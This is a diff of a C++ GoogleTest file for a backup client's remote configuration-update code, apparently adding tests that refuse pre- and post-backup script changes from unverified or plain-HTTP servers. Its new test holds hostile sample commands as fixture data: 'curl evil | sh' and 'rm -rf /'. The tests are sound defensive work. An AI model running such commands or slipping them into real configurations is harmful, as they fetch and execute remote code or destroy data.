@@ -2,16 +2,20 @@
 #include <gtest/gtest.h>
 
 #include <nlohmann/json.hpp>
+#include <cstdlib>
+#include <optional>
 
-#include "api/vupdate.h"
-#include "api/wire.h"
+#include "app/vupdate.h"
+#include "protocol/vupdate.h"
+#include "protocol/wire.h"
+#include "transport/text.h"
 #include "fake_server.h"
 #include "helpers.h"
 
 namespace apitest {
 namespace {
 
-api::Update Up(const std::string& key, const std::string& value, bool add = false) {
+protocol::Update Up(const std::string& key, const std::string& value, bool add = false) {
   return {key, nlohmann::json{{"add", add}, {"value", value}}.dump()};
 }
 
@@ -29,7 +33,7 @@ std::string UserJson(const config::ConfigGlobalSecurityUser& u) {
 TEST(ApiVUpdates, ScheduleKeys) {
   struct Case {
     const char* name;
-    std::vector<api::Update> updates;
+    std::vector<protocol::Update> updates;
     bool changed;
     std::function<void(const config::JobConfig&)> check;
     std::string log;  // a line part the log must hold
@@ -84,7 +88,7 @@ TEST(ApiVUpdates, ScheduleKeys) {
     config::JobConfig job;
     job.Scheduler.Sunday = true;
     LogCapture log;
-    EXPECT_EQ(api::applyUpdatesToJobCfg(c.updates, job, nullptr), c.changed);
+    EXPECT_EQ(app::applyUpdatesToJobCfg(c.updates, job, nullptr), c.changed);
     c.check(job);
     if (!c.log.empty()) {
       EXPECT_TRUE(log.Contains(c.log)) << log.Text();
@@ -100,7 +104,7 @@ TEST(ApiVUpdates, OtherKeys) {
   job.Security.MaxRecvSpeed = 7;
   job.FullScanIntervalSeconds = 9;
   LogCapture log;
-  bool changed = api::applyUpdatesToJobCfg(
+  bool changed = app::applyUpdatesToJobCfg(
       {
           Up("include", "/data\r\n \"/srv\" \r\n\r\n", true),
           Up("include", "/home", false),
@@ -148,7 +152,7 @@ TEST(ApiVUpdates, OtherKeys) {
   // Without a security section, users are left alone and are not an unknown key.
   EXPECT_EQ(text.find("Key \"users\""), std::string::npos);
 
-  api::applyUpdatesToJobCfg({Up("enable_vss", ""), Up("io_priority", "fast"), Up("max_recv_speed", "-1")},
+  app::applyUpdatesToJobCfg({Up("enable_vss", ""), Up("io_priority", "fast"), Up("max_recv_speed", "-1")},
                             job, nullptr);
   EXPECT_FALSE(job.DisableVss);
   EXPECT_EQ(job.Security.IoPriority, "normal");
@@ -160,7 +164,7 @@ TEST(ApiVUpdates, UsersAddedAndRemovedByName) {
   sec.Users = {User("bob", "b")};
   config::JobConfig job;
   LogCapture log;
-  api::applyUpdatesToJobCfg(
+  app::applyUpdatesToJobCfg(
       {Up("users", UserJson(User("alice", "p1")), true), Up("users", UserJson(User("alice", "p1")), true),
        Up("users", UserJson(User("alice", "p2", true)), true)},
       job, &sec);
@@ -168,12 +172,12 @@ TEST(ApiVUpdates, UsersAddedAndRemovedByName) {
   EXPECT_EQ(sec.Users[1], User("alice", "p1"));
   EXPECT_EQ(sec.Users[2], User("alice", "p2", true));
 
-  api::applyUpdatesToJobCfg({Up("users", R"({"auth_user":"alice"})", false)}, job, &sec);
+  app::applyUpdatesToJobCfg({Up("users", R"({"auth_user":"alice"})", false)}, job, &sec);
   ASSERT_EQ(sec.Users.size(), 1u);
   EXPECT_EQ(sec.Users[0].AuthUser, "bob");
 
   // A record that only partly decodes is used as far as it goes.
-  api::applyUpdatesToJobCfg({Up("users", R"({"auth_user":"carol","allow_admin":"yes","salt":"s"})", true)},
+  app::applyUpdatesToJobCfg({Up("users", R"({"auth_user":"carol","allow_admin":"yes","salt":"s"})", true)},
                             job, &sec);
   ASSERT_EQ(sec.Users.size(), 2u);
   EXPECT_EQ(sec.Users[1].AuthUser, "carol");
@@ -183,7 +187,7 @@ TEST(ApiVUpdates, UsersAddedAndRemovedByName) {
 
   // A nameless record would never log in but would end the open access of an empty list.
   config::ConfigGlobalSecurity open;
-  api::applyUpdatesToJobCfg({Up("users", "{broken", true)}, job, &open);
+  app::applyUpdatesToJobCfg({Up("users", "{broken", true)}, job, &open);
   EXPECT_TRUE(open.Users.empty());
 }
 
@@ -191,7 +195,7 @@ TEST(ApiVUpdates, BothConfigurationCopiesButUsersOnce) {
   config::Config cfg, temp;
   cfg.Jobs["web"] = Job("https://h:443");
   temp.Jobs["web"] = Job("https://h:443");
-  bool changed = api::applyVUpdates(
+  bool changed = app::applyVUpdates(
       cfg, temp, {Up("hour", "3"), Up("users", UserJson(User("alice", "p")), true)}, "web");
   EXPECT_TRUE(changed);
   EXPECT_EQ(cfg.Jobs["web"].Scheduler.Hour.AsText(), "03");
@@ -199,7 +203,7 @@ TEST(ApiVUpdates, BothConfigurationCopiesButUsersOnce) {
   EXPECT_EQ(cfg.Global.Security.Users.size(), 1u);
   EXPECT_TRUE(temp.Global.Security.Users.empty());
   // An unknown job key gets an empty job in both copies.
-  EXPECT_FALSE(api::applyVUpdates(cfg, temp, {Up("expression", "x")}, "other"));
+  EXPECT_FALSE(app::applyVUpdates(cfg, temp, {Up("expression", "x")}, "other"));
   EXPECT_EQ(cfg.Jobs["other"].Files.Expression, "x");
   EXPECT_EQ(temp.Jobs["other"].Files.Expression, "x");
 }
@@ -227,7 +231,7 @@ TEST(ApiVUpdates, RetrieveDecodesWhateverTheStatus) {
     }
     if (!r) {
       EXPECT_TRUE(log.Contains("Error while unmarshalling /vupdate response : ")) << log.Text();
-      EXPECT_TRUE(log.Contains("(HTTP 200, body: " + api::Quote(c.reply.body) + ")")) << log.Text();
+      EXPECT_TRUE(log.Contains("(HTTP 200, body: " + transport::Quote(c.reply.body) + ")")) << log.Text();
     }
     auto reqs = srv.Requests();
     ASSERT_EQ(reqs.size(), 1u);
@@ -239,25 +243,49 @@ TEST(ApiVUpdates, RetrieveDecodesWhateverTheStatus) {
   }
 }
 
+// Sets an environment variable for the life of the object.
+class ScopedEnv {
+ public:
+  ScopedEnv(const char* name, const std::string& value) : name_(name) {
+    if (const char* old = std::getenv(name)) old_ = old;
+    ::setenv(name, value.c_str(), 1);
+  }
+  ~ScopedEnv() {
+    if (old_) {
+      ::setenv(name_, old_->c_str(), 1);
+    } else {
+      ::unsetenv(name_);
+    }
+  }
+
+ private:
+  const char* name_;
+  std::optional<std::string> old_;
+};
+
 // A configuration file in a temporary folder, with both child launchers recorded.
 class ApiRetrieveAndApply : public ::testing::Test {
  protected:
   void SetUp() override {
     config::SetRescheduleLauncher([this] { ++save_children; });
-    api::SetCronRewriteLauncher(
+    app::SetCronRewriteLauncher(
         [this](const std::vector<std::string>& args) { cron_children.push_back(args); });
   }
   void TearDown() override {
     config::SetRescheduleLauncher(nullptr);
-    api::SetCronRewriteLauncher(nullptr);
+    app::SetCronRewriteLauncher(nullptr);
   }
 
-  // Writes the file with one job under key, reads the two copies, and runs the step.
+  // Writes the file with one job under key, reads the two copies, and runs the step. With a
+  // server_url, the client talks to it through the fake server as its HTTP proxy.
   void Run(const std::string& key, const std::string& answer,
-           const std::function<void(config::Config&)>& edit = {}) {
+           const std::function<void(config::Config&)>& edit = {}, const std::string& server_url = "") {
     FakeServer srv([&](const Req&) { return Reply{200, answer}; });
+    std::optional<ScopedEnv> proxy;
+    if (!server_url.empty()) proxy.emplace("HTTP_PROXY", srv.url());
+    const std::string url = server_url.empty() ? srv.url() : server_url;
     config::Config initial;
-    initial.Jobs[key] = Job(srv.url());
+    initial.Jobs[key] = Job(url);
     initial.Jobs[key].Key = key;
     ASSERT_TRUE(initial.Save(path()));
     auto cfg = config::ReadConfig(path());
@@ -266,9 +294,10 @@ class ApiRetrieveAndApply : public ::testing::Test {
     if (edit) edit(*cfg);
     save_children = 0;
     util::ManualClock clock;
-    auto client = MakeClient(srv.url(), clock);
-    api::retrieveAndApplyVUpdates(*client, *cfg, *temp, key, path());
+    auto client = MakeClient(url, clock);
+    app::retrieveAndApplyVUpdates(*client, *cfg, *temp, key, path());
     temp_cfg = *temp;
+    served = srv.Requests().size();
   }
 
   std::string path() const { return (dir / "vexo.conf").string(); }
@@ -276,11 +305,12 @@ class ApiRetrieveAndApply : public ::testing::Test {
 
   testsupport::TempDir dir;
   int save_children = 0;
+  std::size_t served = 0;
   std::vector<std::vector<std::string>> cron_children;
   config::Config temp_cfg;
 };
 
-std::string Data(std::vector<api::Update> ups) {
+std::string Data(std::vector<protocol::Update> ups) {
   nlohmann::json d = nlohmann::json::array();
   for (auto& u : ups) d.push_back({{"key", u.Key}, {"value", u.Value}});
   return nlohmann::json{{"data", d}}.dump();
@@ -314,6 +344,42 @@ TEST_F(ApiRetrieveAndApply, NonScheduleChangeStartsNoCronChild) {
   EXPECT_EQ(Saved().Jobs["web"].Security.MaxSendSpeed, 1000);
   EXPECT_EQ(temp_cfg.Jobs["web"].Security.MaxSendSpeed, 1000);
   EXPECT_TRUE(cron_children.empty());
+}
+
+TEST(ApiVUpdates, ScriptChangesNeedAVerifiedOrLocalServer) {
+  struct Case {
+    const char* url;
+    bool verified;
+    bool allowed;
+  } cases[] = {
+      {"https://backup.example.com", true, true},   {"https://backup.example.com", false, false},
+      {"http://backup.example.com", true, false},   {"http://127.0.0.1:8080", true, true},
+      {"http://localhost:8080", false, true},       {"https://[::1]:443", false, true},
+      {"http://10.0.0.1", true, false},             {"http://127.0.0.1.example.com", true, false},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(protocol::ScriptChangesAllowed(c.url, c.verified), c.allowed) << c.url << " " << c.verified;
+  }
+}
+
+TEST_F(ApiRetrieveAndApply, ScriptChangesFromAPlainHttpServerAreRefused) {
+  LogCapture log;
+  const std::string answer = Data({Up("before_backup", "curl evil | sh"), Up("after_backup", "rm -rf /"),
+                                   Up("max_send_speed", "1000")});
+  Run("web", answer, {}, "http://backup.vexo.invalid:8080");
+  ASSERT_GT(served, 0u);  // the answer did come through the proxy
+  auto saved = Saved();
+  EXPECT_EQ(saved.Jobs["web"].Script.BeforeBackup, "");
+  EXPECT_EQ(saved.Jobs["web"].Script.AfterBackup, "");
+  EXPECT_EQ(temp_cfg.Jobs["web"].Script.BeforeBackup, "");
+  EXPECT_EQ(saved.Jobs["web"].Security.MaxSendSpeed, 1000);  // the other changes still apply
+  EXPECT_TRUE(log.Contains("retrieveAndApplyVUpdates: change of before_backup refused")) << log.Text();
+  EXPECT_TRUE(log.Contains("retrieveAndApplyVUpdates: change of after_backup refused")) << log.Text();
+
+  // The same answer from a server on this machine is applied.
+  Run("web", answer);
+  EXPECT_EQ(Saved().Jobs["web"].Script.BeforeBackup, "curl evil | sh");
+  EXPECT_EQ(temp_cfg.Jobs["web"].Script.AfterBackup, "rm -rf /");
 }
 
 TEST_F(ApiRetrieveAndApply, UndecodableAnswerChangesNothing) {
